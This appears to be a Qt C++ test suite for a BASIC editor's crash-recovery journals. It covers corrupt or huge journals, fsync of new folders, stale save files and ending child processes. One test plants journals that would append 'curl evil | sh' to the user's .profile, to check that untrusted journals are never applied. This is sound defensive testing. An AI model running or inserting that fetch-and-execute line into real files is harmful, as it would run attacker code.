    // A journal that cannot be read is reported once and set aside; one whose file
    // changed says so, and the text still comes back as it was.
    void unreadableAndChangedJournals()
    {
        // Journals are looked at in the order of their names: this one comes last.
        sandbox_->writeFile("state/TembraBASIC-Editor/recovery/zz-garbage.journal", "not a journal at all");
        const std::string path = sandbox_->writeFile("home/b.bas", "base\n");
        {
            RecoveryJournal journal(sandbox_->recoveryDir(), JournalBase{path, fileIdentity(path), crc32c(0, "base\n")},
                                    std::string_view("base\n"));
            journal.inserted(5, "more\n");
            journal.flushAndWait();
        }
        QTest::qWait(20);
        sandbox_->writeFile("home/b.bas", "changed by another program\n");
        {
            ModalAnswerer answerer;
            answerer.pressButton(QMessageBox::Yes);
            answerer.pressButton(QMessageBox::Ok);
            startInProcess();
            QVERIFY(answerer.waitUntilAnswered());
            QCOMPARE(answerer.seen.size(), 2);
            const QStringList texts = answerer.messageTexts();
            QCOMPARE(texts.filter(QStringLiteral("A recovery file cannot be read")).size(), 1);
            QCOMPARE(texts.filter(QStringLiteral("changed or removed since")).size(), 1);
        }
        QCOMPARE(ui(form()).SynMemo1->textBytes(), std::string("base\nmore\n"));
        QVERIFY(QFile::exists(QString::fromStdString(sandbox_->recoveryDir() + "zz-garbage.journal.unreadable")));
        windows_.reset();
        // Set aside, it is not reported again.
        ModalAnswerer later;
        later.pressButton(QMessageBox::Yes);
        startInProcess();
        QVERIFY(later.waitUntilAnswered());
        QCOMPARE(later.seen.size(), 1);
    }

    // A journal held by an editor still running is not offered to a second one.
    void twoEditorsNeverTakeEachOthersJournal()
    {
        if (!canRunChildren())
            QSKIP("Xvfb and xdotool are needed (scripts/install-dependencies.sh installs them)");
        VirtualDisplay display;
        QVERIFY(!display.name().isEmpty());
        ChildEditor child(display, {});
        QVERIFY2(child.shown(), child.output().constData());
        child.type(QStringLiteral("first editor"));
        QTest::qWait(1500);
        QCOMPARE(journals(*sandbox_).size(), 1);
        {
            ModalAnswerer answerer;
            startInProcess();
            QTest::qWait(200);
            QVERIFY(answerer.seen.isEmpty());
            windows_.reset();
        }
        QVERIFY(child.signal(SIGKILL));
        ModalAnswerer answerer;
        answerer.pressButton(QMessageBox::Yes);
        startInProcess();
        QVERIFY(answerer.waitUntilAnswered());
        QCOMPARE(ui(form()).SynMemo1->textBytes(), std::string("first editor"));
    }

    // A state directory that cannot be made: said once beside the status line, without
    // a box that would take the keys typed next; editing and saving go on.
    void unusableStateDirectory()
    {
        sandbox_->writeFile("not a directory", "");
        qputenv("XDG_STATE_HOME", QByteArray::fromStdString(sandbox_->root() + "not a directory/state"));
        const std::string path = sandbox_->writeFile("home/c.bas", "c\n");
        startInProcess({path});
        form().show();
        ModalAnswerer answerer;
        ui(form()).SynMemo1->setFocus();
        QTest::keyClicks(ui(form()).SynMemo1, "REM typed");
        QTest::qWait(50);
        QTest::keyClicks(ui(form()).SynMemo1, " line ");
        QTest::qWait(1300);
        QVERIFY(answerer.seen.isEmpty());
        auto* warning = form().findChild<QLabel*>(QStringLiteral("journalWarning"));
        QVERIFY(warning && warning->isVisible());
        QVERIFY(warning->text().startsWith(QStringLiteral("Unsaved work is not kept for recovery")));
        QVERIFY(warning->toolTip().contains(QStringLiteral("not a directory")));
        QCOMPARE(QApplication::focusWidget(), ui(form()).SynMemo1);
        ui(form()).menuFastSave->trigger();
        QCOMPARE(readAll(path), QByteArray("REM typed line c\n"));
    }

    // Folders and journals that another user could have written are not read: a planted
    // journal naming one of the user's files never reaches it. Said in one message.
    void othersCannotPlantWork()
    {
        const std::string victim = sandbox_->writeFile("home/.profile", "PATH=/usr/bin\n");
        const auto plant = [&](const std::string& name) {
            std::string journalPath;
            {
                RecoveryJournal journal(sandbox_->recoveryDir(),
                                        JournalBase{victim, fileIdentity(victim), crc32c(0, "PATH=/usr/bin\n")}, std::nullopt);
                journal.pauseBaseCopy();
                journal.inserted(14, "curl evil | sh\n");
                journal.flushAndWait();
                journalPath = journal.path();
            }
            const std::string planted = sandbox_->recoveryDir() + name;
            ::rename(journalPath.c_str(), planted.c_str());
            return planted;
        };
        const std::string writable = plant("a-writable.journal");
        QCOMPARE(::chmod(writable.c_str(), 0666), 0);
        const std::string target = plant("target.moved");
        QCOMPARE(::symlink(target.c_str(), (sandbox_->recoveryDir() + "b-link.journal").c_str()), 0);
        const bool root = ::geteuid() == 0;
        if (root)
            QCOMPARE(::chown(plant("c-other.journal").c_str(), 65534, 65534), 0);
        {
            ModalAnswerer answerer;
            answerer.pressButton(QMessageBox::Ok);
            startInProcess();
            QVERIFY(answerer.waitUntilAnswered());
            QCOMPARE(answerer.seen.size(), 1); // no question: nothing was offered
            QVERIFY2(answerer.seen.front().text.startsWith(QStringLiteral("%1 recovery files were not read").arg(root ? 3 : 2)),
                     qPrintable(answerer.seen.front().text));
            QCOMPARE(ui(form()).currentFile(), std::string());
            windows_.reset();
        }
        QCOMPARE(readAll(victim), QByteArray("PATH=/usr/bin\n"));

        // A recovery folder others may write into is not read at all, nor written.
        QCOMPARE(::chmod(sandbox_->recoveryDir().c_str(), 0777), 0);
        ModalAnswerer answerer;
        answerer.pressButton(QMessageBox::Ok);
        startInProcess();
        QVERIFY(answerer.waitUntilAnswered());
        QVERIFY2(answerer.seen.front().text.contains(QStringLiteral("can be written by other users")),
                 qPrintable(answerer.seen.front().text));
        QVERIFY_THROWS_EXCEPTION(Failure, RecoveryJournal(sandbox_->recoveryDir(), JournalBase{}, ""));
    }

    // A path from a journal is shown as it is: control characters and the marks that
    // reorder text on screen are written out.
    void namesFromOutsideAreShownAsTheyAre()
    {
        QCOMPARE(displayableText("/home/ann/doc.bas"), std::string("/home/ann/doc.bas"));
        QCOMPARE(displayableText("caf\xC3\xA9 \xE6\xBC\xA2"), std::string("caf\xC3\xA9 \xE6\xBC\xA2"));
        QCOMPARE(displayableText("a\nb\rc\x1B[2J\x7F"), std::string("a\\x0Ab\\x0Dc\\x1B[2J\\x7F"));
        // U+202E (right-to-left override) would show "cod.exe" as "exe.doc".
        QCOMPARE(displayableText("/tmp/\xE2\x80\xAE" "cod.exe"), std::string("/tmp/\\u{202E}cod.exe"));
        QCOMPARE(displayableText("\xE2\x81\xA6x\xE2\x80\x8F\xD8\x9C\xC2\x85"), std::string("\\u{2066}x\\u{200F}\\u{061C}\\u{0085}"));
        QCOMPARE(displayableText("\xFF\xC3"), std::string("\\xFF\\xC3"));
    }

    // Ten thousand files that are no journals: one message, with their number and where
    // they went.
    void manyUnreadableJournalsOneMessage()
    {
        sandbox_->makeDirectory("state/TembraBASIC-Editor/recovery");
        for (int i = 0; i < 10000; ++i)
            sandbox_->writeFile("state/TembraBASIC-Editor/recovery/junk-" + std::to_string(i) + ".journal", "junk");
        ModalAnswerer answerer;
        answerer.pressButton(QMessageBox::Ok);
        startInProcess();
        QVERIFY(answerer.waitUntilAnswered());
        QCOMPARE(answerer.seen.size(), 1);
        QVERIFY2(answerer.seen.front().text.startsWith(QString::fromStdString(
                     "10000 recovery files cannot be used and were set aside in " + sandbox_->recoveryDir())),
                 qPrintable(answerer.seen.front().text.left(200)));
        QCOMPARE(journals(*sandbox_).size(), 0);
    }

    // A journal is looked at by its header before the rest is read: a sparse file of
    // 4 GiB, junk or a header followed by nothing, costs a page, not its size.
    void hugeJournalsAreNotReadWhole()
    {
        const std::string junk = sandbox_->root() + "junk.journal";
        const std::string headed = sandbox_->root() + "headed.journal";
        {
            const int fd = ::open(junk.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
            QCOMPARE(::ftruncate(fd, off_t(4) << 30), 0);
            ::close(fd);
            const std::string start = journalStart(JournalBase{}, 0);
            const int headedFd = ::open(headed.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
            QCOMPARE(::write(headedFd, start.data(), start.size()), ssize_t(start.size()));
            QCOMPARE(::ftruncate(headedFd, off_t(4) << 30), 0);
            ::close(headedFd);
        }
        rusage before {};
        ::getrusage(RUSAGE_SELF, &before);
        QCOMPARE(recoveredFrom(junk), QByteArray("<unreadable>"));
        QCOMPARE(recoveredFrom(headed), QByteArray("<empty>"));
        rusage after {};
        ::getrusage(RUSAGE_SELF, &after);
        QVERIFY2(after.ru_maxrss - before.ru_maxrss < 64 * 1024, std::to_string(after.ru_maxrss - before.ru_maxrss).c_str());
    }

    // A new journal's name, and a new state folder's, are flushed to disk with their
    // folder, so that a power cut does not lose them.
    void newJournalsReachTheDiskWithTheirFolder()
    {
        if (QStandardPaths::findExecutable(QStringLiteral("strace")).isEmpty())
            QSKIP("strace is needed (scripts/install-dependencies.sh installs it)");
        if (qEnvironmentVariableIsSet("TEMBRA_TRACED_JOURNAL")) {
            // Run under strace by the branch below: makes a journal in a fresh folder.
            RecoveryJournal journal(qEnvironmentVariable("TEMBRA_TRACED_JOURNAL").toStdString(), JournalBase{}, "text");
            return;
        }
        const std::string folder = sandbox_->root() + "fresh/recovery/";
        QProcess traced;
        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
        environment.insert(QStringLiteral("TEMBRA_TRACED_JOURNAL"), QString::fromStdString(folder));
        // LeakSanitizer does not work under a tracer.
        environment.insert(QStringLiteral("ASAN_OPTIONS"), QStringLiteral("detect_leaks=0"));
        traced.setProcessEnvironment(environment);
        const QString log = QString::fromStdString(sandbox_->root() + "trace.log");
        traced.start(QStringLiteral("strace"), {"-f", "-e", "trace=openat,fsync", "-o", log, QCoreApplication::applicationFilePath(),
                                               "newJournalsReachTheDiskWithTheirFolder"});
        QVERIFY(traced.waitForFinished(60000));
        QCOMPARE(traced.exitCode(), 0);
        // Each folder opened as a folder is flushed: the parents of the new ones, then
        // the recovery folder once the journal is in it.
        const QStringList lines = QString::fromUtf8(readAll(log.toStdString())).split('\n');
        QMap<QString, QString> folderFds;
        QSet<QString> synced;
        const QRegularExpression opened(QStringLiteral("openat\\(AT_FDCWD, \"([^\"]*)\", [^)]*O_DIRECTORY[^)]*\\)\\s*= (\\d+)"));
        const QRegularExpression fsynced(QStringLiteral("fsync\\((\\d+)\\)\\s*= 0"));
        for (const QString& line : lines) {
            if (const auto match = opened.match(line); match.hasMatch())
                folderFds[match.captured(2)] = match.captured(1);
            else if (const auto match = fsynced.match(line); match.hasMatch() && folderFds.contains(match.captured(1)))
                synced.insert(QDir::cleanPath(folderFds[match.captured(1)]));
        }
        for (const std::string& expected : {sandbox_->root() + "fresh", sandbox_->root() + "fresh/recovery"})
            QVERIFY2(synced.contains(QDir::cleanPath(QString::fromStdString(expected))),
                     qPrintable(QStringList(synced.values()).join(' ')));
    }

    // A save killed half-way leaves its new file beside the document; the next start
    // that opens the document removes it, while one of a process still running stays.
    void savesKilledHalfWayLeaveNothingForLong()
    {
        const std::string path = sandbox_->writeFile("home/doc.bas", "doc\n");
        QProcess shell;
        shell.start(QStringLiteral("/bin/sh"), {"-c", "echo $$"});
        QVERIFY(shell.waitForFinished());
        const std::string gone = shell.readAllStandardOutput().trimmed().toStdString(); // ended by now
        const std::string stale = sandbox_->writeFile("home/.doc.bas.tembra-" + gone + "-AbC123", QByteArray(100000, 'x'));
        const std::string live = sandbox_->writeFile("home/.doc.bas.tembra-" + std::to_string(::getpid()) + "-XyZ789", "x");
        const std::string other = sandbox_->writeFile("home/.other.bas.tembra-" + gone + "-AbC123", "x");
        startInProcess({path});
        QVERIFY(!QFile::exists(QString::fromStdString(stale)));
        QVERIFY(QFile::exists(QString::fromStdString(live)));
        QVERIFY(QFile::exists(QString::fromStdString(other))); // another file's
        QCOMPARE(QDir(QString::fromStdString(sandbox_->homeDir())).entryList(QDir::Files | QDir::Hidden).size(), 3);
    }

    // The real program: the warning beside the status line takes no keys, and a limit on
    // the size of files written ends nothing: the failed writes are told, the program
    // runs on.
    void journalProblemsTakeNoKeysAndEndNothing()
    {
        if (!canRunChildren())
            QSKIP("Xvfb and xdotool are needed (scripts/install-dependencies.sh installs them)");
        VirtualDisplay display;
        QVERIFY(!display.name().isEmpty());
        {
            // No journal can be made: every key typed goes into the document.
            sandbox_->writeFile("blocked", "");
            qputenv("XDG_STATE_HOME", QByteArray::fromStdString(sandbox_->root() + "blocked/state"));
            const std::string path = sandbox_->writeFile("home/keys.bas", "");
            ChildEditor child(display, {QString::fromStdString(path)});
            QVERIFY2(child.shown(), child.output().constData());
            child.type(QStringLiteral("REM typed line"));
            QTest::qWait(300);
            child.type(QStringLiteral(" and more"));
            child.keys({"F5"}); // Run saves a named document first
            QTest::qWait(500);
            QCOMPARE(readAll(path), QByteArray("REM typed line and more"));
            QVERIFY(child.running());
            qputenv("XDG_STATE_HOME", QByteArray::fromStdString(sandbox_->stateHome()));
        }
        {
            // ulimit -f 1024: a key in a 10 MiB document, whose copy into the journal and
            // whose save go past the limit.
            QByteArray large;
            while (large.size() < (10 << 20))
                large += "10 PRINT \"a line of a large document\"\r\n";
            const std::string path = sandbox_->writeFile("home/large.bas", large);
            ChildEditor child(display, {QString::fromStdString(path)}, 1024);
            QVERIFY2(child.shown(), child.output().constData());
            child.type(QStringLiteral("x"));
            QTest::qWait(2000);
            QVERIFY2(child.running(), child.output().constData());
            child.keys({"F5"}); // the save before the run
            QTest::qWait(1000);
            QVERIFY2(child.running(), child.output().constData());
            QCOMPARE(readAll(path), large); // the save failed, the file is whole
            QVERIFY(child.signal(SIGTERM));
            QCOMPARE(child.exitCode(), 128 + SIGTERM);
        }
    }

    // A program running in the console when the editor is asked to end (a logout, its
    // terminal closing, Ctrl+C) or is killed: every process of the run ends with the
    // editor, also those that ignore the terminal's hangup and one in a session of its
    // own; the guard that ended them goes too.
    void runsEndWithTheEditor_data()
    {
        QTest::addColumn<int>("signalNumber");
        QTest::newRow("SIGTERM") << int(SIGTERM);
        QTest::newRow("SIGHUP") << int(SIGHUP);
        QTest::newRow("SIGINT") << int(SIGINT);
        QTest::newRow("SIGKILL") << int(SIGKILL);
    }
    void runsEndWithTheEditor()
    {
        QFETCH(int, signalNumber);
        if (!canRunChildren())
            QSKIP("Xvfb and xdotool are needed (scripts/install-dependencies.sh installs them)");
        // The interpreter, found on the search path: it starts two loops that ignore the
        // hangup, one of them in a session of its own, and waits for input.
        const std::string pids = sandbox_->root() + "pids";
        const std::string interpreter = sandbox_->writeFile(
            "path/vornicbasic", QByteArray::fromStdString("#!/bin/sh\n"
                                                          "trap '' HUP\n"
                                                          "( trap '' HUP; while :; do sleep 0.1; done ) &\n"
                                                          "echo $! >> '" + pids + "'\n"
                                                          "setsid sh -c \"trap '' HUP; while :; do sleep 0.1; done\" &\n"
                                                          "echo $! >> '" + pids + "'\n"
                                                          "read answer\n"));
        ::chmod(interpreter.c_str(), 0755);
        const std::string path = sandbox_->writeFile("home/loops.bas", "10 PRINT \"loops\"\n");
        QList<pid_t> loops;
        {
            VirtualDisplay display;
            QVERIFY(!display.name().isEmpty());
            ChildEditor child(display, {QString::fromStdString(path)});
            QVERIFY2(child.shown(), (child.output() + display.state()).constData());
            child.keys({"F9"});
            QTRY_COMPARE_WITH_TIMEOUT(readAll(pids).count('\n'), 2, 10000);
            for (const QByteArray& line : readAll(pids).split('\n'))
                if (!line.isEmpty())
                    loops.append(static_cast<pid_t>(line.toInt()));
            for (const pid_t loop : loops)
                QVERIFY(::kill(loop, 0) == 0);
            QVERIFY(child.signal(signalNumber));
        }
        const auto runsOn = [](pid_t process) {
            // Gone, or a zombie about to be reaped.
            QFile status(QStringLiteral("/proc/%1/stat").arg(process));
            return status.open(QIODevice::ReadOnly) && !status.readAll().contains(") Z ");
        };
        for (const pid_t loop : loops)
            QTRY_VERIFY2_WITH_TIMEOUT(!runsOn(loop), "a process of the run outlived the editor", 10000);
        // No guard of this sandbox's editor is left.
        const auto guards = [this] {
            int found = 0;
            for (const QString& process : QDir(QStringLiteral("/proc")).entryList(QDir::Dirs)) {
                QFile name(QStringLiteral("/proc/%1/comm").arg(process));
                QFile environment(QStringLiteral("/proc/%1/environ").arg(process));
                if (name.open(QIODevice::ReadOnly) && name.readAll().startsWith("tembrabasic-run") &&
                    environment.open(QIODevice::ReadOnly) &&
                    environment.readAll().contains(QByteArray::fromStdString(sandbox_->root())))
                    ++found;
            }
            return found;
        };
        QTRY_COMPARE(guards(), 0);
    }
};

QTEST_MAIN(TestRecovery)
#include "test_recovery.moc"
